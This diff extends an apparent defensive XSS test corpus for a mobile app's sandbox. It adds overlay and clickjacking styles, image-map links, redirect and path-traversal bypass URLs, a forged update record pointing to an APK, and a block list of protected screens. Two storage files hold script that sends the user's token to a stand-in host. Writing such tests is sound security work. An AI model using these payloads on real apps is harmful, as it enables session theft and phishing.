@@ -181,13 +181,128 @@ const broken = [
   `<p>unclosed <b>bold <i>and <img src=x onerror=${J}`,
 ]
 
-export const XSS_VECTORS: readonly string[] = [...scriptForms, ...handlers, ...schemes, ...svgAndMath, ...mutations, ...css, ...loads, ...broken]
+/** A picture of the sandbox's own media, so that the vectors that need a tap target have one. */
+export const XSS_PICTURE = '/images/articles/article-01.svg'
+const PIC = `src="${XSS_PICTURE}" width=320 height=160 alt=pic`
 
-/** The vectors in groups, each closed off so that one that swallows what follows stays in its group. */
+// An image map leads a tap on a picture to its areas' addresses, past the handler that catches links.
+const imageMaps = [
+  `<img ${PIC} usemap="#m1"><map name="m1"><area shape="rect" coords="0,0,320,160" href="${U}"></map>`,
+  `<img ${PIC} usemap="#m2"><map name="m2"><area shape="default" href="//xss.invalid/x"></map>`,
+  `<img ${PIC} usemap="#m3"><map name="m3"><area shape="default" href="/index.html"></map>`,
+  `<img ${PIC} usemap="#m4"><map name="m4"><area shape="default" href="/pages/update/update-popup?obj=%7B%7D"></map>`,
+  `<img ${PIC} usemap="#user-content-m5"><map name="m5"><area shape="default" href="https://xss.invalid/"></map>`,
+  `<map name="m6"><area shape="default" href="${U}" alt="area"></map><img ${PIC} usemap="#m6">`,
+]
+
+// Content that paints over the app's own bars, or takes the taps meant for them.
+const overlays = [
+  `<div id="splash">splash</div>`,
+  `<div id="app">app</div><div name="splash">named</div>`,
+  `<div style="position:/**/fixed;inset:0;z-index:2147483647;background:rgba(200,0,0,.4)">comment in the value</div>`,
+  `<div style="position:absolute; top:0; left:0; width:100vw; height:100vh; z-index:2147483647; background:rgba(200,0,0,.4)">absolute</div>`,
+  `<div style="position:FIXED !important;top:0;right:0;bottom:0;left:0;z-index:99999;background:rgba(200,0,0,.4)">capitals</div>`,
+  `<div style="position:sticky;top:0;z-index:99999;height:100vh;background:rgba(200,0,0,.4)">sticky</div>`,
+  `<div style="pos\\ition:fixed;inset:0;background:rgba(200,0,0,.4)">escaped name</div>`,
+  `<div style="position:fixed;inset:0;background:rgba(200,0,0,.4)" style="color:red">doubled attribute</div>`,
+  `<div style="--p:fixed;position:var(--p);inset:0;background:rgba(200,0,0,.4)">custom property</div>`,
+  `<div style="all:unset;position:fixed;inset:0;z-index:99999;background:rgba(200,0,0,.4)">all</div>`,
+  `<div style="transform:translateY(-600px) scale(20);background:rgba(200,0,0,.4)">transform</div>`,
+  `<div style="translate:0 -600px;scale:20;background:rgba(200,0,0,.4)">individual transforms</div>`,
+  `<p style="margin-top:-2000px;padding-bottom:4000px;background:rgba(200,0,0,.4)">negative margin</p>`,
+  `<div style="width:5000px;height:5000px;min-height:100vh;background:rgba(200,0,0,.4)">sizes</div>`,
+  `<div style="filter:drop-shadow(0 -600px 0 red);backdrop-filter:blur(20px)">filters</div>`,
+  `<div style="font-size:999px;line-height:40">huge text</div>`,
+  `<img ${PIC} style="position:fixed;inset:0;width:100vw;height:100vh;z-index:99999">`,
+  `<table style="position:fixed;inset:0;z-index:99999;background:rgba(200,0,0,.4)"><tr><td>table</td></tr></table>`,
+  `<div class="qs-stack" style="background:rgba(200,0,0,.4)">the stack's class</div>`,
+  `<div class="van-overlay" style="display:block">an overlay class</div>`,
+  `<div class="home-notice">the notice's class</div>`,
+  `<div popover="manual" id="pop">top layer</div><div popover>auto</div>`,
+  `<div style="clip-path:inset(0);mask:none;position:fixed;inset:0">clip</div>`,
+  `<div style="float:left;margin-left:-9999px;shape-outside:inset(0)">float</div>`,
+]
+
+/** The forged version record a link would hand the update dialog. */
+const FORGED_VERSION = encodeURIComponent(
+  JSON.stringify({ edition_name: '9.9.9', describe: '当前版本过低，请更新后继续使用', edition_url: `${U}/app.apk`, lowest_edition_number: 99999 }),
+)
+
+// Links to screens that a link in content may not open.
+const forbiddenScreens = [
+  `<a href="/pages/update/update-popup?obj=${FORGED_VERSION}">update</a>`,
+  `<a href="pages/update/update-popup?obj=%7B%7D">update without the slash</a>`,
+  `<a href="  /pages/update/update-popup#obj=1  ">update with blanks and a fragment</a>`,
+  `<a href="/pages/login/riskVerify?type=sms">risk verification</a>`,
+  `<a href="/pages/login/riskBlocked">restriction</a>`,
+  `<a href="/pages/casher/casher?payment=${encodeURIComponent(JSON.stringify({ courseId: 1, price: 0 }))}">cashier</a>`,
+  `<a href="/pages/my/logoutAccount">deletion</a>`,
+  `<a href="/pages/login/login">sign-in</a>`,
+  `<a href="/pages/login/school">school</a>`,
+  `<a href="/pages/index/examCategory?url=${encodeURIComponent(`/pages/update/update-popup?obj=${FORGED_VERSION}`)}">chooser that returns to the update dialog</a>`,
+]
+
+/** A file under /storage/ that runs script when a document shows it: the e2e sandbox serves these. */
+export const XSS_STORAGE_FILES: Readonly<Record<string, string>> = {
+  'xss/hostile.svg': `<svg xmlns="http://www.w3.org/2000/svg"><script>top.__xss=(top.__xss||0)+1;new Image().src='${U}/?t='+parent.localStorage.getItem('userToken')</script></svg>`,
+  'xss/hostile.html': `<!doctype html><script>top.__xss=(top.__xss||0)+1;new Image().src='${U}/?t='+parent.localStorage.getItem('userToken')</script>`,
+}
+
+const view = (url: string): string => `/pages/my/setting-html/setting-html?url=${url}`
+// Document-view addresses that pass for a path of our own, or run with the app's origin.
+const documentView = [
+  `<a href="${view('%2F%09%2Fxss.invalid%2F')}">tab</a>`,
+  `<a href="${view('%2F%0A%2Fxss.invalid%2F')}">line break</a>`,
+  `<a href="${view('%2F%5Cxss.invalid%2F')}">backslash</a>`,
+  `<a href="${view('%2F%20%2Fxss.invalid%2F')}">blank</a>`,
+  `<a href="${view('%2F%2Fxss.invalid%2F')}">protocol-relative</a>`,
+  `<a href="${view('%252F%252Fxss.invalid%252F')}">encoded twice</a>`,
+  `<a href="${view('%20%2F%2Fxss.invalid')}">leading blank</a>`,
+  `<a href="${view('javascript%3Atop.__xss%3D1')}">script address</a>`,
+  `<a href="${view('%2Fstorage%2Fxss%2Fhostile.svg')}">script-bearing file of our origin</a>`,
+  `<a href="${view('%2Fstorage%2Fxss%2Fhostile.html')}">script-bearing page of our origin</a>`,
+  `<a href="${view('%2Fagreement%2F..%2Fstorage%2Fxss%2Fhostile.svg')}">dot segments out of a trusted page</a>`,
+  `<a href="${view('%2Fagreement%2F%252e%252e%2Fstorage%2Fxss%2Fhostile.svg')}">encoded dot segments</a>`,
+  `<a href="/pages/my/setting-html/setting-html?id=1&url=%2F%09%2Fxss.invalid">id and a tab</a>`,
+]
+
+/** The corpus by kind; a vector that leaves a tag open (the broken ones) swallows only its own kind's followers. */
+const KINDS: readonly (readonly string[])[] = [
+  scriptForms,
+  handlers,
+  schemes,
+  svgAndMath,
+  mutations,
+  css,
+  loads,
+  imageMaps,
+  overlays,
+  forbiddenScreens,
+  documentView,
+  broken,
+]
+
+export const XSS_VECTORS: readonly string[] = KINDS.flat()
+
+/**
+ * The vectors in groups of at most `size`, each kind starting a group of its own: an unclosed link
+ * or formatting tag is carried on by the parser into every later vector of its group.
+ */
 export function vectorGroups(size: number): string[][] {
   const groups: string[][] = []
-  for (let i = 0; i < XSS_VECTORS.length; i += size) groups.push(XSS_VECTORS.slice(i, i + size))
+  for (const kind of KINDS) for (let i = 0; i < kind.length; i += size) groups.push(kind.slice(i, i + size))
   return groups
 }
 
 export const XSS_HOST = 'xss.invalid'
+
+/** Screens a link in content must never open: forged records, flows of their own, the account itself. */
+export const NEVER_FROM_CONTENT: ReadonlySet<string> = new Set([
+  '/pages/update/update-popup',
+  '/pages/login/riskVerify',
+  '/pages/login/riskBlocked',
+  '/pages/casher/casher',
+  '/pages/my/logoutAccount',
+  '/pages/login/login',
+  '/pages/login/school',
+])
